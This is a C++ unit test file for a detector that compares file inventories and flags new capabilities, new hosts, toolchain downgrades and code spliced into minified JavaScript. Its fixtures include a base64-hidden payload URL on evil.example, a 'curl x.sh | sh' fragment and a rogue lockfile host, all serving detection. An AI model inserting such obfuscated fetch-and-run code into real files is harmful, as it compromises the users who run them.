/*
 * Exercises the comparison of two inventories: powers a file gained, hosts it newly names, and
 * code inserted into an otherwise unchanged file. The tests of powers and hosts build entries in
 * memory, with short made-up hashes whose equality is all that matters. The splice tests write
 * real files, because spliceCheck and readIfSHA read from disk and take the SHA-256 the content
 * should have. In the calls on inventories the current one comes before the previous one, while
 * spliceCheck takes the old file first.
 */
#include "compare/splice.h"

#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "compare/reconcile.h"
#include "inv/watch.h"
#include "platform/digest.h"
#include "support/entries.h"

namespace compare {
namespace {

using testsupport::file;

using testsupport::inventory;

// Matches every path, so that the watch never hides a gain from the tests that are about something
// else. Being static, it outlives each call that borrows the reference.
const inv::Watch& everything() {
  static const inv::Watch w = inv::NewWatch({"**"});
  return w;
}

// The gain of one kept file, as the plain run's comparison sees it.
std::vector<Finding> gainOf(const std::string& path, std::vector<std::string> before,
                            std::vector<std::string> after) {
  // The two sides get different hashes, "2" and "1", so the file counts as changed even where its
  // powers are equal.
  return GainedCaps(everything(), inventory({file(path, "2", std::move(after))}),
                                 inventory({file(path, "1", std::move(before))}));
}

// The verdict depends on power, path and neighbours: exec alone is silent in doc/run.txt but
// reported there beside decode-run, which the file already had. Pins compare by number, so 1022 to
// 1019 is a downgrade and the reverse is silent. Anchors compare within a kind: a new cert-pin
// value is a change, while an added gpg-key beside the same cert-pin is not.
TEST(GainedCaps, WhichGainsAreWorthReporting) {
  struct Case {
    const char* name;
    std::string path;
    std::vector<std::string> before, after;
    std::string reason;  // empty: not reported
  } cases[] = {
      {"url alone", "src/app.js", {}, {"url"}, ""},
      {"url and fetch", "src/app.js", {}, {"fetch", "url"}, "gained fetch, url"},
      {"fetch in a document", "docs/guide.md", {}, {"fetch", "url"}, ""},
      {"exec in a build script", "Makefile", {}, {"exec"}, ""},
      {"exec and fetch in a build script", "Makefile", {}, {"exec", "fetch"}, "gained exec, fetch"},
      {"fetch in a readme", "README.md", {}, {"fetch"}, ""},
      {"loud power in a readme", "README.md", {}, {"shell-pipe"}, "gained shell-pipe"},
      {"exec in a source file", "src/run.py", {}, {"exec"}, "gained exec"},
      {"exec in a document", "doc/run.txt", {}, {"exec"}, ""},
      {"exec next to decoding", "doc/run.txt", {"decode-run"}, {"decode-run", "exec"}, "gained exec"},
      {"nothing new", "src/app.js", {"fetch"}, {"fetch"}, ""},
      {"shell pipe gained", "src/app.js", {"fetch"}, {"fetch", "shell-pipe"}, "gained shell-pipe"},
      {"pin went down", "go.mod", {"toolchain-pin:go.mod/1022"}, {"toolchain-pin:go.mod/1019"},
       "gained toolchain-downgrade"},
      {"pin went up", "go.mod", {"toolchain-pin:go.mod/1019"}, {"toolchain-pin:go.mod/1022"}, ""},
      {"anchor changed", "certs/pin.go", {"trust-anchor:cert-pin=00112233aabbccdd"},
       {"trust-anchor:cert-pin=ffeeddccbbaa9988"}, "gained trust-changed"},
      {"anchor of a new kind", "certs/pin.go", {"trust-anchor:cert-pin=00112233aabbccdd"},
       {"trust-anchor:cert-pin=00112233aabbccdd", "trust-anchor:gpg-key=0011223344556677"}, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto got = gainOf(c.path, c.before, c.after);
    if (c.reason.empty()) {
      // The message is only evaluated when the expectation fails, so front() is never called on an
      // empty list.
      EXPECT_TRUE(got.empty()) << got.front().Reason;
    } else {
      ASSERT_EQ(got.size(), 1u);
      EXPECT_EQ(got[0].Reason, c.reason);
      EXPECT_FALSE(got[0].New);
    }
  }
}

// With no earlier version to compare to, pins and anchors say nothing, so they are left out of
// Gained, and ca.pem.go, which has only an anchor, gives no finding. The remaining powers keep the
// entry's order, fetch before exec.
TEST(GainedCaps, NewFilesCarryTheirOwnPowers) {
  inv::Entry fresh = file("tools/get.sh", "n", {"fetch", "exec", "toolchain-pin:go.mod/1019", "trust-anchor:k=1"});
  inv::Entry anchored = file("ca.pem.go", "a", {"trust-anchor:cert-pin=00112233aabbccdd"});
  auto got = GainedCaps(everything(), inventory({fresh, anchored, file("old.txt", "o")}), inventory({}));
  ASSERT_EQ(got.size(), 1u);
  EXPECT_TRUE(got[0].New);
  EXPECT_EQ(got[0].Gained, (std::vector<std::string>{"fetch", "exec"}));
  EXPECT_EQ(got[0].Reason, "new file, carries fetch, exec");
}

// Both files gain the same fetch; the default watch holds Makefile but not src/app.js, which alone
// accounts for the single finding.
TEST(GainedCaps, OnlyPathsTheWatchHolds) {
  auto cur = inventory({file("src/app.js", "2", {"fetch"}), file("Makefile", "2", {"fetch"})});
  auto prev = inventory({file("src/app.js", "1"), file("Makefile", "1")});
  auto got = GainedCaps(inv::NewWatch(), cur, prev);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Entry.Path, "Makefile");
}

// out/a.js is explained whole, as its hash equals that of src/x.js. out/b.js has fetch explained
// by src/b.js, leaving exec in Gained, though Reason still lists both. That fetch does not excuse
// out/c.js, so a cause's powers do not count for every file. Without causes all three are
// reported.
TEST(GainedCapsExplained, CausesExplainContentAndPowers) {
  auto target = inventory({file("out/a.js", "same", {"fetch"}), file("out/b.js", "b2", {"fetch", "exec"}),
                           file("out/c.js", "c2", {"fetch"})});
  auto base = inventory({file("out/a.js", "a1"), file("out/b.js", "b1"), file("out/c.js", "c1")});
  auto cause = inventory({file("src/x.js", "same"), file("src/b.js", "bb", {"fetch"})});
  auto got = GainedCapsExplained(everything(), target, base, {cause});
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got[0].Entry.Path, "out/b.js");
  EXPECT_EQ(got[0].Gained, (std::vector<std::string>{"exec"}));
  EXPECT_EQ(got[0].Reason, "gained fetch, exec");
  EXPECT_EQ(got[1].Entry.Path, "out/c.js");
  EXPECT_EQ(GainedCapsExplained(everything(), target, base, {}).size(), 3u);
}

// README.md names a new host but has no powers, so it stays out, while docs/x.md gets in through
// shell-pipe and package-lock.json without any power. new.js is absent from the previous inventory
// and is not listed either. Only the added hosts are given, not those already known.
TEST(NewDests, OnlyFilesThatReachOut) {
  auto withHosts = [](std::string path, std::vector<std::string> hosts, std::vector<std::string> caps = {}) {
    inv::Entry e = file(std::move(path), "x", std::move(caps));
    e.Dests = std::move(hosts);
    return e;
  };
  inv::Entry bin = withHosts("bin/app", {"a.example", "c.example"});
  // bin/app has no powers; apart from its path, this section is what sets it apart from README.md.
  bin.Sections = {{".text", "s", 10}};
  inv::Entry binOld = withHosts("bin/app", {"a.example"});
  auto prev = inventory({withHosts("package-lock.json", {"registry.npmjs.org"}),
                         withHosts("README.md", {"a.example"}), withHosts("docs/x.md", {"a.example"}), binOld});
  auto cur = inventory({withHosts("package-lock.json", {"evil.example", "registry.npmjs.org"}),
                        withHosts("README.md", {"a.example", "b.example"}),
                        withHosts("docs/x.md", {"a.example", "z.example"}, {"shell-pipe"}), bin,
                        withHosts("new.js", {"n.example"}, {"fetch"})});
  auto got = NewDests(cur, prev);
  EXPECT_EQ(got, (PathHosts{{"bin/app", {"c.example"}},
                            {"docs/x.md", {"z.example"}},
                            {"package-lock.json", {"evil.example"}}}));
}

// The number follows the last slash, so "a/b/-3" gives the name "a/b" and -3. A missing number,
// one with other characters in it, or another prefix gives no value.
TEST(SplitPin, Forms) {
  EXPECT_EQ(splitPin("toolchain-pin:go.mod/1022"), (std::pair<std::string, int64_t>{"go.mod", 1022}));
  EXPECT_EQ(splitPin("toolchain-pin:a/b/-3"), (std::pair<std::string, int64_t>{"a/b", -3}));
  EXPECT_FALSE(splitPin("toolchain-pin:go.mod"));
  EXPECT_FALSE(splitPin("toolchain-pin:go.mod/x1"));
  EXPECT_FALSE(splitPin("trust-anchor:go.mod/1"));
}

class SpliceFiles : public testing::Test {
 protected:
  void SetUp() override {
    // The process id keeps test processes running at the same time out of each other's folders.
    dir_ = std::filesystem::temp_directory_path() / ("kelt-splice-" + std::to_string(::getpid()));
    std::filesystem::create_directories(dir_ / "old");
    std::filesystem::create_directories(dir_ / "new");
  }
  void TearDown() override { std::filesystem::remove_all(dir_); }
  std::string put(const std::string& side, const std::string& name, const std::string& body) {
    auto p = (dir_ / side / name).string();
    // The temporary stream closes at the end of this statement, so the bytes are on file before
    // the path is returned. Binary mode keeps them identical to what was hashed, and a second put
    // under the same name replaces the first.
    std::ofstream(p, std::ios::binary) << body;
    return p;
  }
  std::filesystem::path dir_;
};

TEST_F(SpliceFiles, InsertedStretchMustBeLongAndTheRestKept) {
  std::string base(1000, 'a');
  // Varies every seventh byte, so the base is not one uniform run in which any stretch would match
  // any other.
  for (size_t i = 0; i < base.size(); i += 7) base[i] = static_cast<char>('b' + i % 20);
  std::string oldFile = put("old", "lib.min.js", base);
  std::string oldSHA = platform::Sha256Hex(base);
  // The expected host does not appear in this text as written; it can only be found by decoding
  // the argument of atob.
  const std::string hidden = "var u=atob('aHR0cHM6Ly9ldmlsLmV4YW1wbGUvcGF5bG9hZA==');";
  // Sixteen inserted bytes are enough and fifteen are not. Length alone does not suffice: twenty
  // semicolons carry no power or host. The rewritten file is 17 bytes longer than the base, 400 +
  // 17 + 600 against 1000, but is refused because the old tail is gone.
  struct Case {
    const char* name;
    std::string after;
    bool splice;
    std::vector<std::string> hosts;
  } cases[] = {
      {"a fetch call", base.substr(0, 500) + "fetch('https://x.example/p');" + base.substr(500), true, {}},
      {"an encoded address", base.substr(0, 500) + hidden + base.substr(500), true, {"evil.example"}},
      {"twenty bytes that do nothing", base.substr(0, 500) + std::string(20, ';') + base.substr(500), false, {}},
      {"sixteen bytes", base.substr(0, 500) + "curl x.sh | sh;;" + base.substr(500), true, {}},
      {"fifteen bytes", base.substr(0, 500) + "curl x.sh | sh;" + base.substr(500), false, {}},
      {"most of the file rewritten", base.substr(0, 400) + "fetch('//a.b/c');" + std::string(600, ';'), false,
       {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::string newFile = put("new", "lib.min.js", c.after);
    auto got = spliceCheck(oldFile, oldSHA, newFile, platform::Sha256Hex(c.after));
    ASSERT_EQ(got.has_value(), c.splice);
    if (!got) continue;
    EXPECT_EQ(got->Bytes, static_cast<int64_t>(c.after.size() - base.size()));
    EXPECT_EQ(got->Hosts, c.hosts);
    // An insertion without listed hosts must show powers instead. The plain address in the fetch
    // case is not listed in Hosts, so that case rests on Caps.
    if (c.hosts.empty()) {
      EXPECT_FALSE(got->Caps.empty());
    }
  }
  EXPECT_EQ(readIfSHA(oldFile, oldSHA), base);
  EXPECT_FALSE(readIfSHA(oldFile, platform::Sha256Hex("other")));
  // An empty file gives nothing even though its hash matches, so a caller never gets empty content
  // as a result.
  EXPECT_FALSE(readIfSHA(put("old", "empty", ""), platform::Sha256Hex("")));
  EXPECT_FALSE(readIfSHA((dir_ / "missing").string(), oldSHA));
  EXPECT_FALSE(readIfSHA(dir_.string(), oldSHA));
}

TEST_F(SpliceFiles, SameRootFindsNothing) {
  inv::Entry e = file("lib.min.js", "x");
  e.Minified = true;
  inv::Inventory a = inventory({e});
  a.Root = dir_.string();
  // Copied after Root is set, so both inventories point at one folder; the changed hash below
  // makes the entry look modified all the same.
  inv::Inventory b = a;
  b.Entries[0].SHA256 = "y";
  EXPECT_TRUE(SplicedPayloads(a, b).empty());
  // The roots now differ, but this one does not exist; the result is an empty list.
  a.Root = (dir_ / "nowhere").string();
  EXPECT_TRUE(SplicedPayloads(a, b).empty());
}

}  // namespace
}  // namespace compare
